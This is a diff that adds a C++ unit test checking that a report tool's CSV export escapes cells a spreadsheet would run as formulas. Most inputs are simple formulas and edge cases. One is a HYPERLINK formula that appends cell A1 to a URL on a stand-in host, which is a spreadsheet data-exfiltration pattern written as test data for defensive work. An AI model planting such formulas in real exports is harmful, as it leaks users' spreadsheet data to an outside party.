@@ -36,6 +36,38 @@ TEST(ReportFormats, CsvFieldsAreQuotedOnlyWhenTheyMustBe) {
   EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
 }
 
+TEST(ReportFormats, CsvTextThatASpreadsheetWouldRunIsWrittenAsText) {
+  struct Case {
+    std::string text;
+    std::string field;
+  };
+  const Case cases[] = {
+      {.text = "=HYPERLINK(\"http://x.test/?\"&A1,\"Pay\")",
+       .field = "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Pay\"\")\""},
+      {.text = "=1+2", .field = "'=1+2"},
+      {.text = "+1", .field = "'+1"},
+      {.text = "-1", .field = "'-1"},
+      {.text = "@SUM(A1)", .field = "'@SUM(A1)"},
+      {.text = "\t=1", .field = "'\t=1"},
+      {.text = "\r=1", .field = "\"'\r=1\""},
+      {.text = "=a,b", .field = "\"'=a,b\""},
+      // Only the first character decides.
+      {.text = "Desk =1", .field = "Desk =1"},
+      {.text = " =1", .field = " =1"},
+      {.text = "'=1", .field = "'=1"},
+      {.text = "", .field = ""},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(csv_text_field(c.text), c.field) << c.text;
+  }
+  // The details column takes it; the program's own dates and hours need none.
+  const WorkDays days = {{"2027-01-04", {-1.5, "-Desk"}}, {"2027-01-05", {2, Json(-3)}}};
+  EXPECT_EQ(csv_report(days, Grouping::day, kPeriod),
+            "date,hours,details\n2027-01-05,2.00,'-3\n2027-01-04,-1.50,'-Desk\n");
+  // JSON keeps the exact text.
+  EXPECT_EQ(parse_json(json_report(days, Grouping::day, kPeriod)).value->at("rows")[1]["details"], "-Desk");
+}
+
 TEST(ReportFormats, CsvByDayIsNewestFirstWithTwoDecimalsAndExactText) {
   EXPECT_EQ(csv_report(kDays, Grouping::day, kPeriod),
             "date,hours,details\n"
